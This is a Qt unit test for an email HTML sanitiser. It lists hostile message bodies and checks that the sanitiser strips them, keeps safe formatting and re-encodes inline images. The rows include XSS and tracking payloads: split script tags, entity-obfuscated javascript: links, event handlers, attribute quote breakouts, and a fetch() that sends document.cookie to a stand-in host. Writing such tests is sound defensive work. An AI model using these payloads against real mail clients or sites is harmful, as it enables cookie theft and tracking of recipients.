// The mail body sanitiser against a table of hostile bodies: what must go, and what of
// the mail must stay readable; inline pictures decoded only as what they say they are.
#include <QBuffer>
#include <QImage>
#include <QRegularExpression>
#include <QtTest>

#include "mail_body_sanitiser.h"

namespace {
// The sanitiser is handed this text with each body. The rows expect it in square brackets where a
// picture was, with the alt text after a colon if there is one: "[remote image: Logo]".
const QString placeholder = QStringLiteral("remote image");

// A picture of the given size in the given format, as a data address declaring `type`.
QString pictureAddress(const char *format, QSize size, const QString &type)
{
    // A new QImage has uninitialised pixels, hence the fill below before it is saved.
    QImage image(size, QImage::Format_RGB32);
    image.fill(Qt::red);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    // Without a picture the rows built from it would mean nothing, so the program ends here rather
    // than testing an empty address.
    if (!image.save(&buffer, format))
        qFatal("cannot write a %s picture", format);
    // The declared type is taken as given and not checked against the format, so a caller can make
    // a false declaration, such as PNG bytes under image/gif.
    return QStringLiteral("data:%1;base64,").arg(type) + QString::fromLatin1(bytes.toBase64());
}

// Kept as plain bytes because the picture rows encode it twice, once under a PNG type and once
// under its own; both must end as the placeholder.
const QByteArray redSquareSvg = "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"8\" height=\"8\">"
                                "<rect width=\"8\" height=\"8\" fill=\"red\"/></svg>";
// The smallest GIF (Qt writes none): one transparent pixel.
const QString oneGifPixel = QStringLiteral("R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==");
}  // namespace

// Qt Test calls the slot ending in _data first, then runs its namesake once for each row. The
// tests share no state: a row's input goes through MailBodySanitiser::sanitise() and the returned
// text is examined.
class TestMailBodySanitiser : public QObject
{
    Q_OBJECT

private slots:
    void hostileBodiesLoseWhatFetchesOrRuns_data()
    {
        QTest::addColumn<QString>("body");
        QTest::addColumn<QStringList>("absent");  // case-insensitive, in the output
        // Matched with exact case, unlike the column above, so these pieces also fix how the
        // output is written.
        QTest::addColumn<QStringList>("present");

        QTest::newRow("tracking pixel") << "<p>Hi</p><img src=\"https://t.example/p.png?u=1\" width=1 height=1>"
                                        << QStringList{"t.example", "<img"}
                                        << QStringList{"<p>Hi</p>", "[" + placeholder + "]"};
        // Capital tag and attribute names and a value without quotes must be recognised too, and
        // the alt text must survive beside the placeholder.
        QTest::newRow("pixel with alt text, unquoted src")
            << "<IMG SRC=https://t.example/p.gif ALT=\"Logo\">" << QStringList{"t.example", "<img"}
            << QStringList{"[" + placeholder + ": Logo]"};
        QTest::newRow("srcset") << "<img srcset=\"https://t.example/a.png 1x, https://t.example/b.png 2x\">"
                                << QStringList{"t.example", "srcset"} << QStringList{placeholder};
        QTest::newRow("relative and file images") << "<img src=\"p.png\"><img src=\"file:///etc/hostname\">"
                                                  << QStringList{"p.png", "file:"} << QStringList{placeholder};
        // Dropping the whole style attribute would fail this row: the harmless colour declaration
        // has to stay while the background goes.
        QTest::newRow("CSS url() in style")
            << "<div style=\"color: red; background: url('https://t.example/b')\">x</div>"
            << QStringList{"url(", "t.example"} << QStringList{"color: red", ">x</div>"};
        // In CSS \72 is the letter r, and in HTML &#117; is the letter u, so both values spell
        // url( once decoded. Looking for "rl(" catches either form, and the bare p tags show that
        // a style left with no declarations is dropped altogether.
        QTest::newRow("CSS url() hidden by an escape and entities")
            << "<p style=\"background:u\\72l(https://t.example/e)\">a</p>"
               "<p style=\"background:&#117;rl(https://t.example/f)\">b</p>"
            << QStringList{"t.example", "rl("} << QStringList{"<p>a</p>", "<p>b</p>"};
        // The property is refused by name, even with the harmless value none.
        QTest::newRow("background-image and image-set") << "<td style=\"background-image:none\">c</td>"
                                                        << QStringList{"background-image"} << QStringList{"<td>c</td>"};
        // The text inside the element has to go with its tags, or the style rules would appear as
        // words in the mail.
        QTest::newRow("style sheet with its import")
            << "<style>@import 'https://t.example/s.css'; body{background:url(https://t.example/x)}</style><p>d</p>"
            << QStringList{"t.example", "<style", "@import"} << QStringList{"<p>d</p>"};
        QTest::newRow("link and meta") << "<link rel=stylesheet href=\"https://t.example/s.css\">"
                                          "<meta http-equiv=refresh content=\"0;url=https://t.example/\">e"
                                       << QStringList{"t.example", "<link", "<meta"} << QStringList{"e"};
        QTest::newRow("background attribute")
            << "<table background=\"https://t.example/bg.png\"><tr><td>f</td></tr></table>"
            << QStringList{"t.example", "background"} << QStringList{"<table>", "<td>f</td>"};
        // The absent "fetch" checks that the code between the tags is gone, not just the tags.
        QTest::newRow("script with its text") << "<p>g</p><script>fetch('https://t.example/'+document.cookie)</script>"
                                              << QStringList{"script", "fetch", "t.example"} << QStringList{"<p>g</p>"};
        // Cutting the inner script element out of the string once would join the pieces around it
        // into a new, working script element holding alert(1).
        QTest::newRow("script split to fool a filter")
            << "<scr<script>x</script>ipt>alert(1)</script>h" << QStringList{"<script", "<scr"} << QStringList{"h"};
        // With no end tag the script runs to the end of the body, so what follows the opening tag
        // goes and the text before it stays.
        QTest::newRow("unfinished script") << "i<script>new Image().src='https://t.example/'"
                                           << QStringList{"t.example", "script"} << QStringList{"i"};
        QTest::newRow("javascript link") << "<a href=\"javascript:alert(1)\">j</a>" << QStringList{"javascript", "href"}
                                         << QStringList{"<a>j</a>"};
        // The entities decode to j, s and a colon, behind a leading blank; the second address has
        // a real tab in the middle, which URL parsers strip. The scheme must therefore be judged
        // after decoding and removing blanks.
        QTest::newRow("javascript link behind entities and blanks")
            << "<a href=\" &#x6A;ava&#115;cript&colon;alert(1)\">k</a><a href=\"java\tscript:x\">l</a>"
            << QStringList{"script", "href"} << QStringList{"<a>k</a>", "<a>l</a>"};
        QTest::newRow("file and data links")
            << "<a href=\"file:///etc/passwd\">m</a><a href=\"data:text/html,x\">n</a>"
            << QStringList{"file:", "data:", "href"} << QStringList{"<a>m</a>", "<a>n</a>"};
        // Under that base the link "x" would lead to the remote host, so the base goes and the
        // relative address is dropped with it.
        QTest::newRow("base turns relative links remote")
            << "<base href=\"https://t.example/\"><a href=\"x\">o</a>" << QStringList{"<base", "t.example", "href"}
            << QStringList{"<a>o</a>"};
        // Handlers come in capitals, without quotes, and after a slash instead of a blank. The
        // good address beside one of them must survive and come out in double quotes.
        QTest::newRow("event handlers")
            << "<p onclick=\"alert(1)\" ONMOUSEOVER=x>p</p><a/onfocus=y href=https://ok.test/>q</a>"
            << QStringList{"onclick", "onmouseover", "onfocus", "alert"}
            << QStringList{"<p>p</p>", "<a href=\"https://ok.test/\">q</a>"};
        // The containers go, but the form's own text "s" is still part of the mail and stays.
        QTest::newRow("iframe, object, embed, form")
            << "<iframe src=\"https://t.example/f\">r</iframe><object data=\"https://t.example/o\"></object>"
               "<embed src=\"https://t.example/e\"><form action=\"https://t.example/post\"><input name=a "
               "value=b>s</form>"
            << QStringList{"t.example", "iframe", "object", "embed", "form", "input"} << QStringList{"s"};
        // To an HTML parser this is one comment up to the closing marker, so the picture inside
        // goes with it and the "t" after it stays.
        QTest::newRow("comments and conditional comments")
            << "<!--[if mso]><img src=\"https://t.example/c\"><![endif]-->t" << QStringList{"t.example", "<!--", "[if"}
            << QStringList{"t"};
        QTest::newRow("svg image") << "<svg><image href=\"https://t.example/s\"/></svg>u"
                                   << QStringList{"t.example", "svg"} << QStringList{"u"};
        // The single-quoted value contains double quotes. Written back between double quotes
        // unescaped, the first would end the address and turn the rest into an onclick attribute.
        QTest::newRow("attribute breaking out of its quotes")
            << "<a href='https://ok.test/\"onclick=\"x'>v</a>" << QStringList{"onclick=\"x"} << QStringList{"v</a>"};
    }

    void hostileBodiesLoseWhatFetchesOrRuns()
    {
        QFETCH(QString, body);
        QFETCH(QStringList, absent);
        QFETCH(QStringList, present);
        const QString clean = MailBodySanitiser::sanitise(body, placeholder);
        for (const QString &text : absent)
            QVERIFY2(!clean.contains(text, Qt::CaseInsensitive), qPrintable(text + " in " + clean));
        for (const QString &text : present)
            QVERIFY2(clean.contains(text), qPrintable(text + " not in " + clean));
        // Whatever the body: no address but http(s) and mailto links is left in any attribute.
        static const QRegularExpression attribute(QStringLiteral("\\s([a-z-]+)=\"([^\"]*)\""));
        // The pattern relies on the form in which the sanitiser writes attributes: lower-case
        // names and double-quoted values.
        for (const auto &match : attribute.globalMatch(clean)) {
            const QString name = match.captured(1), value = match.captured(2);
            // Outside href a colon would point to a scheme, so it is refused; style is excused
            // because its declarations, such as "color: red", contain one.
            if (name == u"href")
                QVERIFY2(value.startsWith("https://") || value.startsWith("http://") || value.startsWith("mailto:"),
                         qPrintable(value));
            else
                QVERIFY2(!value.contains(u':') || name == u"style", qPrintable(name + "=" + value));
        }
    }

    void formattingAndSafeLinksStay_data()
    {
        // Here the whole output is compared, so a lost tag or an added character fails the row.
        // Quoting is made uniform on the way: colspan=2 comes out as colspan="2".
        QTest::addColumn<QString>("body");
        QTest::addColumn<QString>("expected");
        QTest::newRow("headings, emphasis, table")
            << "<h1>A</h1><p>B <b>c</b> <i>d</i></p><table border=\"1\"><tr><th>e</th><td colspan=2>f</td></tr></table>"
            << "<h1>A</h1><p>B <b>c</b> <i>d</i></p><table border=\"1\"><tr><th>e</th><td "
               "colspan=\"2\">f</td></tr></table>";
        // The address's &amp; must come out as it went in: neither decoded to a bare ampersand nor
        // escaped a second time.
        QTest::newRow("http, https and mailto links")
            << "<a href=\"http://a.test/x?y=1&amp;z=2\">1</a><a href='https://b.test/'>2</a><a "
               "href=mailto:c@d.test>3</a>"
            << "<a href=\"http://a.test/x?y=1&amp;z=2\">1</a><a href=\"https://b.test/\">2</a>"
               "<a href=\"mailto:c@d.test\">3</a>";
        // A < followed by a blank opens no tag, so it is escaped as text; the & and > are expected
        // unchanged.
        QTest::newRow("text with a lone <") << "1 < 2 & 3 > 2"
                                            << "1 &lt; 2 & 3 > 2";
    }

    // An inline picture is decoded by the decoder its declared type names and drawn as a
    // new PNG of its pixels; anything else, or anything too large, is the placeholder.
    void inlinePicturesAreDecodedAsDeclaredAndDrawnAnew_data()
    {
        QTest::addColumn<QString>("src");
        QTest::addColumn<QSize>("drawn");  // empty: the placeholder instead
        // The sides differ so that a swapped width and height would show in the size check.
        const QString png = pictureAddress("PNG", {3, 2}, QStringLiteral("image/png"));
        QTest::newRow("PNG") << png << QSize(3, 2);
        QTest::newRow("JPEG") << pictureAddress("JPEG", {4, 4}, QStringLiteral("image/jpeg")) << QSize(4, 4);
        QTest::newRow("GIF") << QStringLiteral("data:image/gif;base64,") + oneGifPixel << QSize(1, 1);
        QString spaced = png;
        spaced.replace(QStringLiteral("data:image/png;base64,"), QStringLiteral(" DATA:Image/PNG;Base64,\n"));
        // The new prefix is 24 characters long, so position 40 lies 16 characters into the Base64
        // data. The break must be skipped there, not just around the prefix.
        spaced.insert(40, QStringLiteral("\n  "));
        QTest::newRow("capitals and line breaks") << spaced << QSize(3, 2);
        QTest::newRow("SVG declared as PNG")
            << QStringLiteral("data:image/png;base64,") + QString::fromLatin1(redSquareSvg.toBase64()) << QSize();
        QTest::newRow("SVG declared as SVG")
            << QStringLiteral("data:image/svg+xml;base64,") + QString::fromLatin1(redSquareSvg.toBase64()) << QSize();
        // The bytes are a sound PNG, yet the placeholder is expected, because the declared type
        // picks the decoder.
        QTest::newRow("PNG declared as GIF") << pictureAddress("PNG", {3, 2}, QStringLiteral("image/gif")) << QSize();
        QTest::newRow("BMP, not on the list") << pictureAddress("BMP", {3, 2}, QStringLiteral("image/bmp")) << QSize();
        QTest::newRow("not Base64") << QStringLiteral("data:image/png,%89PNG") << QSize();
        // One row of 5000 pixels takes few bytes and little memory, so the side limit alone
        // decides here.
        QTest::newRow("wider than 4096") << pictureAddress("PNG", {5000, 1}, QStringLiteral("image/png")) << QSize();
        // 1500 * 1024 is 1,536,000 characters, which decode to 1,152,000 bytes: above 1,048,576
        // whether the text or the decoded data is measured.
        QTest::newRow("over a mebibyte") << QStringLiteral("data:image/png;base64,") + QString(1500 * 1024, u'A')
                                         << QSize();
    }

    void inlinePicturesAreDecodedAsDeclaredAndDrawnAnew()
    {
        QFETCH(QString, src);
        QFETCH(QSize, drawn);
        // The numeric width should be kept, while the height carries a url( that must not reach
        // the output even beside a good picture.
        const QString out = MailBodySanitiser::sanitise(
            QStringLiteral("<img src=\"%1\" width=3 height=\"url(https://t.example/h)\">").arg(src), placeholder);
        QVERIFY(!out.contains(QStringLiteral("url(")));
        // A default QSize is -1 by -1, which counts as empty, so rows ending in QSize() take this
        // branch.
        if (drawn.isEmpty()) {
            QCOMPARE(out, u'[' + placeholder + u']');
            return;
        }
        // Anchored at both ends: the output must be this one tag with src and width, with no
        // height and nothing around it. The type is PNG for the JPEG and GIF rows too.
        static const QRegularExpression picture(QStringLiteral("^<img src=\"data:image/png;base64,([A-Za-z0-9+/=]+)\" "
                                                               "width=\"3\">$"));
        const QRegularExpressionMatch match = picture.match(out);
        QVERIFY2(match.hasMatch(), qPrintable(out.left(200)));
        const QByteArray bytes = QByteArray::fromBase64(match.captured(1).toLatin1());
        QVERIFY(bytes.startsWith("\x89PNG\r\n\x1a\n"));  // made anew, whatever came
        // Naming the format stops Qt from guessing it from the contents; a failed decode gives an
        // empty size and so fails the comparison.
        QCOMPARE(QImage::fromData(bytes, "PNG").size(), drawn);
        // The output has to be valid input as well: a second pass must neither replace the picture
        // nor change a byte.
        QCOMPARE(MailBodySanitiser::sanitise(out, placeholder), out);  // and made the same again
    }

    void formattingAndSafeLinksStay()
    {
        QFETCH(QString, body);
        QFETCH(QString, expected);
        QCOMPARE(MailBodySanitiser::sanitise(body, placeholder), expected);
    }
};

// Images can be made and decoded without a window system, so a core application is enough and the
// test needs no display.
QTEST_GUILESS_MAIN(TestMailBodySanitiser)
#include "tst_mail_body_sanitiser.moc"
